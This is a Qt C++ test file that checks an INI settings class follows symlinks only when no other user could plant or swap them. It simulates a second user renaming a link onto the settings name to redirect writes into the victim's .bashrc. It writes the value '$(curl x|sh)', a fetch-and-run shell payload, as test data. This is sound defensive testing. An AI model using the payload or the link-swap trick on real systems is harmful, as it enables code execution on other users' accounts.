// SPDX-License-Identifier: GPL-3.0-or-later
// Where the settings path leads: which links are followed, and that a link
// nobody else could have planted or changed is the only kind followed,
// tried as another user of the machine would try it.
#include "core/settings/IniFile.h"
#include "support/Accounts.h"
#include "support/Files.h"
#include "support/Processes.h"
#include "support/SettingsFiles.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>

#include <cerrno>
#include <cstring>
#include <memory>
#include <sys/mount.h>
#include <sys/stat.h>
#include <unistd.h>

enum class LinkCase {
    Own,
    OwnChain,
    OtherOwner,
    OtherOwnerInChain,
    OtherOwnerDirectory,
    WorldWritable,
    Sticky,
    GroupWritableOfAnother,
    GroupWritableOfOurs,
    Dangling
};
Q_DECLARE_METATYPE(LinkCase)

class TestSafePath : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();

    // The symlink rule.
    void symlinkRule_data();
    void symlinkRule();

    // A folder a group may write, and another user's folder, with real users.
    void linkSwappedByAnotherUser_data();
    void linkSwappedByAnotherUser();

private:
    std::unique_ptr<Accounts> m_accounts; // null when none could be made
    QString m_accountsError;
};

// Users of the machine, made once: "victim" uses the program; "mallory"
// shares the group "team" with it. "wide" has a group of its own name that
// mallory is a member of; the group of "roomy" is the own group of "lodger".
void TestSafePath::initTestCase()
{
    if (::geteuid() != 0) {
        m_accountsError = QStringLiteral("making users needs root");
        return;
    }
    auto accounts = std::make_unique<Accounts>();
    if (accounts->addGroup(QStringLiteral("team"))
        && accounts->addUser(QStringLiteral("victim"), {QStringLiteral("team")})
        && accounts->addUser(QStringLiteral("wide")) && accounts->addUser(QStringLiteral("roomy"))
        && accounts->addUser(QStringLiteral("mallory"), {QStringLiteral("team"), QStringLiteral("wide")})
        && accounts->addUser(QStringLiteral("lodger"), {}, QStringLiteral("roomy"))) {
        m_accounts = std::move(accounts);
    } else {
        m_accountsError = accounts->error();
    }
}

void TestSafePath::symlinkRule_data()
{
    QTest::addColumn<LinkCase>("linkCase");
    QTest::addColumn<bool>("followed");
    QTest::addColumn<QString>("why"); // told when not followed
    const QString othersLink = QStringLiteral("a link on the way to it belongs to another user");
    const QString sharedFolder = QStringLiteral("a link on the way to it stands in a folder that others can change");

    QTest::newRow("own link into own file") << LinkCase::Own << true << QString();
    QTest::newRow("chain of own links") << LinkCase::OwnChain << true << QString();
    QTest::newRow("link owned by another uid") << LinkCase::OtherOwner << false << othersLink;
    QTest::newRow("second link of a chain owned by another uid") << LinkCase::OtherOwnerInChain << false << othersLink;
    QTest::newRow("directory link on the way owned by another uid")
        << LinkCase::OtherOwnerDirectory << false << othersLink;
    QTest::newRow("link in a world-writable folder") << LinkCase::WorldWritable << false << sharedFolder;
    QTest::newRow("link in a sticky world-writable folder") << LinkCase::Sticky << false << sharedFolder;
    // A member of the group could rename our own link to the settings name.
    QTest::newRow("link in another user's group-writable folder")
        << LinkCase::GroupWritableOfAnother << false << sharedFolder;
    QTest::newRow("link in our own group-writable folder") << LinkCase::GroupWritableOfOurs << true << QString();
    QTest::newRow("dangling link") << LinkCase::Dangling << false << QStringLiteral("it is a link that leads nowhere");
}

void TestSafePath::symlinkRule()
{
    QFETCH(LinkCase, linkCase);
    QFETCH(bool, followed);
    QFETCH(QString, why);

    // base/home holds the user's files; base/app the settings link.
    QTemporaryDir base;
    QVERIFY(base.isValid());
    QVERIFY(QDir(base.path()).mkpath("home/.ssh") && QDir(base.path()).mkdir("app"));
    QVERIFY(QFile::setPermissions(base.filePath("app"),
        QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadGroup | QFile::ExeGroup | QFile::ReadOther
            | QFile::ExeOther));
    const QString victim = base.filePath("home/.bashrc");
    const QByteArray victimBytes("# shell setup\nalias ll='ls -l'\n[Prayer]\nHR=7\n");
    QVERIFY(writeFile(victim, victimBytes));
    const QString link = base.filePath("app/VeVazer.ini");
    const auto otherOwner
        = [](const QString &path) { return ::lchown(QFile::encodeName(path).constData(), 4321, 4321) == 0; };

    switch (linkCase) {
    case LinkCase::Own:
        QVERIFY(QFile::link(victim, link));
        break;
    case LinkCase::OwnChain:
    case LinkCase::OtherOwnerInChain:
        QVERIFY(QFile::link(QStringLiteral(".bashrc"), base.filePath("home/middle")));
        QVERIFY(QFile::link(base.filePath("home/middle"), link));
        if (linkCase == LinkCase::OtherOwnerInChain)
            QVERIFY(otherOwner(base.filePath("home/middle")));
        break;
    case LinkCase::OtherOwner:
        QVERIFY(QFile::link(victim, link));
        QVERIFY(otherOwner(link));
        break;
    case LinkCase::OtherOwnerDirectory:
        QVERIFY(QFile::link(base.filePath("home"), base.filePath("elsewhere")));
        QVERIFY(otherOwner(base.filePath("elsewhere")));
        QVERIFY(QFile::link(base.filePath("elsewhere/.bashrc"), link));
        break;
    case LinkCase::WorldWritable:
    case LinkCase::Sticky:
        QVERIFY(QFile::link(victim, link));
        QVERIFY(
            ::chmod(QFile::encodeName(base.filePath("app")).constData(), linkCase == LinkCase::Sticky ? 01777 : 0777)
            == 0);
        break;
    case LinkCase::GroupWritableOfAnother:
    case LinkCase::GroupWritableOfOurs: {
        QVERIFY(QFile::link(victim, link));
        const QByteArray app = QFile::encodeName(base.filePath("app"));
        if (linkCase == LinkCase::GroupWritableOfAnother)
            QVERIFY(::chown(app.constData(), 4321, 4321) == 0);
        QVERIFY(::chmod(app.constData(), 02775) == 0);
        break;
    }
    case LinkCase::Dangling:
        QVERIFY(QFile::link(base.filePath("home/.ssh/rc"), link));
        break;
    }
    const QStringList appBefore = entries(base.filePath("app"));
    const QStringList homeBefore = entries(base.filePath("home"));
    const QString path = base.filePath("app") + QStringLiteral("//VeVazer.ini");

    IniFile ini(path);
    QCOMPARE(ini.readInteger(kSection, kHour, 8), followed && linkCase != LinkCase::Dangling ? 7 : 8);
    QCOMPARE(IniFile::snapshot(path).refusal(), followed ? QString() : notUsed(path, why));
    const QString failure = writeFailure([&ini] { closeSequence(ini, "$(curl x|sh)"); });
    QVERIFY(QFileInfo(link).isSymLink());
    QCOMPARE(entries(base.filePath("app")), appBefore);
    QCOMPARE(entries(base.filePath("home")), homeBefore);
    QVERIFY(!QFile::exists(base.filePath("home/.ssh/rc")));
    if (followed) {
        QCOMPARE(failure, QString());
        QCOMPARE(readFile(victim),
            QByteArray("# shell setup\nalias ll='ls -l'\n[Prayer]\nHR=7\nMIN=30\nSleep=15\nSong=$(curl x|sh)\n"));
    } else {
        QCOMPARE(failure, unableToWrite(path, why));
        QCOMPARE(readFile(victim), victimBytes);
    }
}

enum class Folder {
    RootsOfAGroup,      // root's, of a group both users are in, 02775
    OwnPrivateGroup,    // the user's, of the user's private group, 02775
    OwnGroupWithMember, // the user's, of the group named as the user that another is in, 02775
    OwnGroupOfAnother,  // the user's, of the group named as the user that is another's own, 02775
    OfAnotherUser,      // the other user's, 0755
    // The user's, of the user's private group, 0755, and its ACL lets
    AclForAnother,    // the other user write
    AclForTheirGroup, // a group the other user is in write
    AclCutByMask,     // both write, but its mask takes the write away
    // The user's, of a group the other user is in, 0755, and its ACL lets
    // root and the user's private group write, not the group it belongs to
    AclOfOursInSharedGroup,
    // The user's, of the user's private group, 02775, on a file system
    // that keeps no ACLs (ramfs)
    PrivateGroupWithoutAcls,
};
Q_DECLARE_METATYPE(Folder)

void TestSafePath::linkSwappedByAnotherUser_data()
{
    QTest::addColumn<Folder>("folder");
    QTest::addColumn<QString>("user");
    QTest::addColumn<QString>("other");
    QTest::addColumn<bool>("followed");

    QTest::newRow("root's folder of a shared group") << Folder::RootsOfAGroup << "victim"
                                                     << "mallory" << false;
    QTest::newRow("own folder of the user's private group") << Folder::OwnPrivateGroup << "victim"
                                                            << "mallory" << true;
    QTest::newRow("own folder of a group named as the user, with another member")
        << Folder::OwnGroupWithMember << "wide"
        << "mallory" << false;
    QTest::newRow("own folder of a group named as the user, another's own group")
        << Folder::OwnGroupOfAnother << "roomy"
        << "lodger" << false;
    QTest::newRow("another user's folder") << Folder::OfAnotherUser << "victim"
                                           << "mallory" << false;
    // The mode of each folder with an ACL shows the mask: 775, 775, 755, 2775.
    QTest::newRow("own folder whose ACL lets another user write") << Folder::AclForAnother << "victim"
                                                                  << "mallory" << false;
    QTest::newRow("own folder whose ACL lets a group of another user write") << Folder::AclForTheirGroup << "victim"
                                                                             << "mallory" << false;
    QTest::newRow("own folder whose ACL's mask cuts another user and group off") << Folder::AclCutByMask << "victim"
                                                                                 << "mallory" << true;
    QTest::newRow("own folder of a shared group whose ACL lets only root and the user's group write")
        << Folder::AclOfOursInSharedGroup << "victim"
        << "mallory" << true;
    QTest::newRow("own folder of the user's private group, on a file system without ACLs")
        << Folder::PrivateGroupWithoutAcls << "victim"
        << "mallory" << true;
}

// The settings path is a link of the user's in a folder that another user
// may change, to the user's settings file. Beside it stands another link of
// the user's, to the user's .bashrc. Between the start (a read) and the
// close (the writes), the other user renames that link onto the settings
// name: where that can be done, the link is not followed at all, the start
// says why, and the close fails saying why; .bashrc is never written.
void TestSafePath::linkSwappedByAnotherUser()
{
    QFETCH(Folder, folder);
    QFETCH(QString, user);
    QFETCH(QString, other);
    QFETCH(bool, followed);
    if (!m_accounts)
        QSKIP(qPrintable(QStringLiteral("no users of our own: ") + m_accountsError));
    const Accounts &accounts = *m_accounts;

    QTemporaryDir base;
    QVERIFY(base.isValid());
    QVERIFY(::chmod(QFile::encodeName(base.path()).constData(), 0755) == 0);
    QVERIFY(QDir(base.path()).mkdir("home") && QDir(base.path()).mkdir("shared"));
    const auto own = [](const QString &path, uid_t uid, gid_t gid, int mode) {
        const QByteArray name = QFile::encodeName(path);
        return ::lchown(name.constData(), uid, gid) == 0 && (mode < 0 || ::chmod(name.constData(), mode_t(mode)) == 0);
    };
    const uid_t uid = accounts.uid(user);
    const gid_t gid = accounts.gid(user);
    const QString home = base.filePath("home");
    const QString bashrc = base.filePath("home/.bashrc");
    const QString settings = base.filePath("home/settings.ini");
    const QByteArray bashrcBytes("# shell setup\nalias ll='ls -l'\n");
    const QByteArray settingsBytes("[Prayer]\nHR=7\n");
    QVERIFY(writeFile(bashrc, bashrcBytes) && writeFile(settings, settingsBytes));
    QVERIFY(own(home, uid, gid, 0755) && own(bashrc, uid, gid, 0644) && own(settings, uid, gid, 0644));

    const QString shared = base.filePath("shared");
    Mounted mounted;
    switch (folder) {
    case Folder::RootsOfAGroup:
        QVERIFY(own(shared, 0, accounts.gid(QStringLiteral("team")), 02775));
        break;
    case Folder::OwnPrivateGroup:
    case Folder::OwnGroupWithMember:
    case Folder::OwnGroupOfAnother:
        QVERIFY(own(shared, uid, gid, 02775));
        break;
    case Folder::OfAnotherUser:
        QVERIFY(own(shared, accounts.uid(other), accounts.gid(other), 0755));
        break;
    case Folder::AclForAnother:
    case Folder::AclForTheirGroup:
    case Folder::AclCutByMask: {
        QVERIFY(own(shared, uid, gid, 0755));
        const QString others = QStringLiteral("u:%1:rwx").arg(accounts.uid(other));
        const QString theirGroup = QStringLiteral("g:%1:rwx").arg(accounts.gid(QStringLiteral("team")));
        if (folder == Folder::AclForAnother)
            QVERIFY(setAcl(shared, others));
        else if (folder == Folder::AclForTheirGroup)
            QVERIFY(setAcl(shared, theirGroup));
        else
            QVERIFY(setAcl(shared, others + u',' + theirGroup) && setAcl(shared, QStringLiteral("m::r-x")));
        break;
    }
    case Folder::AclOfOursInSharedGroup:
        QVERIFY(own(shared, uid, accounts.gid(QStringLiteral("team")), 02755));
        QVERIFY(setAcl(shared, QStringLiteral("u:0:rwx,g:%1:rwx").arg(gid)));
        break;
    case Folder::PrivateGroupWithoutAcls:
        mounted.at = QFile::encodeName(shared);
        QVERIFY2(::mount("tovaro-test", mounted.at.constData(), "ramfs", 0, nullptr) == 0, std::strerror(errno));
        QVERIFY(own(shared, uid, gid, 02775));
        break;
    }
    const QString link = shared + QStringLiteral("/VeVazer.ini");
    const QString dotfile = shared + QStringLiteral("/dotfile");
    QVERIFY(QFile::link(settings, link) && QFile::link(bashrc, dotfile));
    QVERIFY(own(link, uid, gid, -1) && own(dotfile, uid, gid, -1));
    const QString path = shared + QStringLiteral("//VeVazer.ini");
    const QString why = QStringLiteral("a link on the way to it stands in a folder that others can change");

    // The start, as the user: what the window reads and what it is told.
    const int start = inChild([&]() -> int {
        if (!accounts.become(user))
            return 3;
        const IniFile ini = IniFile::snapshot(path);
        const int hour = ini.readInteger(kSection, kHour, 8);
        const QString refusal = ini.refusal();
        if (followed)
            return hour == 7 && refusal.isEmpty() ? 0 : 4;
        if (refusal != notUsed(path, why)) {
            qWarning("told: %s", qPrintable(refusal));
            return 5;
        }
        return hour == 8 ? 0 : 6;
    });
    QVERIFY2(start != 3, "cannot become the user");

    // The other user swaps the links where the folder lets them.
    const int swap = accounts.runAs(other, {QStringLiteral("mv"), QStringLiteral("-T"), dotfile, link});

    // The close, as the user.
    const int close = inChild([&]() -> int {
        if (!accounts.become(user))
            return 3;
        IniFile ini(path);
        const QString failure = writeFailure([&ini] { closeSequence(ini, "$(curl x|sh)"); });
        if (failure != (followed ? QString() : unableToWrite(path, why))) {
            qWarning("failure: %s", qPrintable(failure));
            return 5;
        }
        return 0;
    });
    QCOMPARE(readFile(bashrc), bashrcBytes);
    QCOMPARE(readFile(settings),
        followed ? QByteArray("[Prayer]\nHR=7\nMIN=30\nSleep=15\nSong=$(curl x|sh)\n") : settingsBytes);
    QVERIFY(QFileInfo(link).isSymLink());
    QCOMPARE(start, 0);
    QVERIFY(swap >= 0);
    QCOMPARE(swap == 0, !followed);
    QCOMPARE(close, 0);
}

QTEST_GUILESS_MAIN(TestSafePath)

#include "tst_safepath.moc"
